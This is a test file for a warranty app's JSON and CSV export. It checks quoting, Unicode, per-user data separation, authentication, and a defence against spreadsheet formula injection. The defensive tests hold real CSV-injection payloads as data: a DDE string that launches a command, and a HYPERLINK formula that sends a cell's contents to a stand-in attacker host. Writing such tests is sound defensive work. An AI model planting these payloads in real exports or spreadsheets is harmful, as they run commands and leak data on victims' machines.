import { afterAll, beforeAll, describe, expect, it } from 'vitest';

import { csvCell } from '../src/routes/export.js';
import { call, fixtures, form, signUp, startServer, type TestServer } from './helpers.js';

let server: TestServer;
beforeAll(async () => {
  server = await startServer();
});
afterAll(async () => server?.close());

/** A CSV reader after RFC 4180: quoted cells may hold commas, doubled quotes and line breaks. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    // The reader is a two-state machine: inside quotes commas and line breaks are plain text,
    // outside they end a cell or a row. The input "a,""b""",c gives the cells a,"b" and c.
    const c = text[i]!;
    if (quoted) {
      // The doubled quote has to be tested before the single one, or its first half would close
      // the cell. The extra step of i skips the second half.
      if (c === '"' && text[i + 1] === '"') {
        cell += '"';
        i += 1;
      } else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"') quoted = true;
    else if (c === ',') {
      row.push(cell);
      cell = '';
    } else if (c === '\r' && text[i + 1] === '\n') {
      // A row ends at CR LF only; a bare LF outside quotes is kept as cell text, which makes a
      // wrong line ending visible in the comparisons.
      row.push(cell);
      rows.push(row);
      row = [];
      cell = '';
      i += 1;
    } else cell += c;
  }
  // After a final CR LF both cell and row are empty, so anything left over means an unfinished
  // last line.
  if (cell !== '' || row.length > 0) throw new Error('the last line has no line break');
  return rows;
}

describe('export of a user’s own warranties', () => {
  it('gives every warranty with its fields and file addresses, as JSON and as quoted CSV, and nothing of others', async () => {
    const { token } = await signUp(server);
    const other = await signUp(server);
    const tricky = 'Kettle, "Deluxe"\nsecond line';
    const base = { invoice_number: 'A-1', purchase_date: '2024-01-10', warranty_deadline: '2026-01-10', category_id: '2' };
    const first = await call(server, 'POST', `/api/el/warranty?api_token=${token}`, form({ ...base, product_name: tricky, notes: 'Ψυγείο με ευρώ €', price: '12.5', warranty_photo: { data: await fixtures.jpeg(), filename: 'w.jpg' } }));
    const second = await call(server, 'POST', `/api/el/warranty?api_token=${token}`, form({ ...base, product_name: 'Plain', warranty_pdf: { data: fixtures.pdf(), filename: 'r.pdf' } }));
    await call(server, 'POST', `/api/en/warranty?api_token=${other.token}`, form({ ...base, product_name: 'Not yours' }));
    expect([first.status, second.status]).toEqual([201, 201]);

    const json = await call(server, 'GET', `/api/el/export?format=json&api_token=${token}`);
    expect(json.status).toBe(200);
    expect(json.headers.get('content-disposition')).toBe('attachment; filename="tovrin-warranties.json"');
    expect(json.json.count).toBe(2);
    // The list's records, each with its claims (none here).
    expect(json.json.warranties).toEqual([second.json.warranty, first.json.warranty].map((w) => ({ ...w, claims: [] })));

    const csv = await call(server, 'GET', `/api/el/export?format=csv&api_token=${token}`);
    expect(csv.status).toBe(200);
    expect(csv.headers.get('content-type')).toBe('text/csv; charset=utf-8');
    // A byte order mark first, for spreadsheet programs (fetch's text() drops it).
    const bytes = Buffer.from(await (await fetch(`${server.url}/api/el/export?format=csv&api_token=${token}`)).arrayBuffer());
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const [header, ...rows] = parseCsv(csv.text);
    expect(header!.slice(0, 4)).toEqual(['id', 'product_name', 'invoice_number', 'purchase_date']);
    expect(header).toContain('warranty_photo_medium');
    expect(rows).toHaveLength(2);
    const cell = (row: string[], name: string) => row[header!.indexOf(name)];
    const firstRow = rows.find((r) => cell(r, 'id') === String(first.json.warranty.id))!;
    // (Form data sends line breaks as CRLF.)
    expect(cell(firstRow, 'product_name')).toBe(first.json.warranty.product_name);
    expect(cell(firstRow, 'product_name')).toBe(tricky.replace('\n', '\r\n'));
    expect(cell(firstRow, 'notes')).toBe('Ψυγείο με ευρώ €');
    expect(cell(firstRow, 'price')).toBe('12.5');
    expect(cell(firstRow, 'category')).toBe(first.json.warranty.category_id.name);
    expect(cell(firstRow, 'warranty_photo_thumb')).toBe(first.json.warranty.warranty_photo_thumb);
    expect(cell(firstRow, 'warranty_pdf')).toBe('');
    expect(rows.every((r) => r.length === header!.length)).toBe(true);
    expect(csv.text).not.toContain('Not yours');
  });

  it('writes text that a spreadsheet would run as a formula as shown text, and keeps the JSON as stored', async () => {
    const { token } = await signUp(server);
    // [product name, brand]: each is read back with a leading apostrophe when it starts a formula.
    const cases: [string, string][] = [
      ["=cmd|' /C calc'!A0", "@SUM(1+1)*cmd|' /C calc'!A0"],
      ['+1+1', '-2+3'],
      ['-5', '=HYPERLINK("http://attacker.test?"&A1,"x")'],
      ['@A1', '+'],
      ['Plain = safe', 'a-b'],
    ];
    const shown = (text: string) => (/^[=+\-@]/.test(text) ? `'${text}` : text);
    const base = { invoice_number: '=1+2', purchase_date: '2024-01-10', warranty_deadline: '2026-01-10', category_id: '2', price: '12.5' };
    const made = new Map<string, [string, string]>();
    for (const c of cases) {
      const res = await call(server, 'POST', `/api/en/warranty?api_token=${token}`, form({ ...base, product_name: c[0], brand: c[1] }));
      expect(res.status).toBe(201);
      made.set(String(res.json.warranty.id), c);
    }
    const csv = await call(server, 'GET', `/api/en/export?format=csv&api_token=${token}`);
    const [header, ...rows] = parseCsv(csv.text);
    const cell = (row: string[], name: string) => row[header!.indexOf(name)];
    expect(rows).toHaveLength(cases.length);
    for (const row of rows) {
      const [name, brand] = made.get(cell(row, 'id')!)!;
      expect(cell(row, 'product_name')).toBe(shown(name));
      expect(cell(row, 'brand')).toBe(shown(brand));
      expect(cell(row, 'invoice_number')).toBe("'=1+2");
      expect(cell(row, 'price')).toBe('12.5');
    }
    expect(cell(rows.find((r) => cell(r, 'product_name') === 'Plain = safe')!, 'brand')).toBe('a-b');
    // The JSON export gives the stored text untouched.
    const json = await call(server, 'GET', `/api/en/export?format=json&api_token=${token}`);
    expect(json.json.warranties.map((w: { product_name: string }) => w.product_name).sort()).toEqual(cases.map((c) => c[0]).sort());
  });

  it('disarms the formula starts that forms trim away, and writes numbers, negative ones too, as numbers', () => {
    const cells: [string | number | null, string][] = [
      ['\tcalc', "'\tcalc"],
      ['\r=1+1', `"'\r=1+1"`],
      ['=a,"b"', `"'=a,""b"""`],
      [-5, '-5'],
      [0, '0'],
      [null, ''],
      ['', ''],
    ];
    for (const [value, written] of cells) expect(csvCell(value)).toBe(written);
  });

  it('refuses an unknown format with 422 and a request without a token with 401', async () => {
    const { token } = await signUp(server);
    const xml = await call(server, 'GET', `/api/en/export?format=xml&api_token=${token}`);
    expect(xml.status).toBe(422);
    expect(xml.json.errors.format).toEqual(['The export format must be json or csv.']);
    expect((await call(server, 'GET', '/api/en/export?format=csv')).status).toBe(401);
    // Without a format, JSON.
    expect((await call(server, 'GET', `/api/en/export?api_token=${token}`)).json).toEqual({ warranties: [], count: 0, household: null });
  });
});
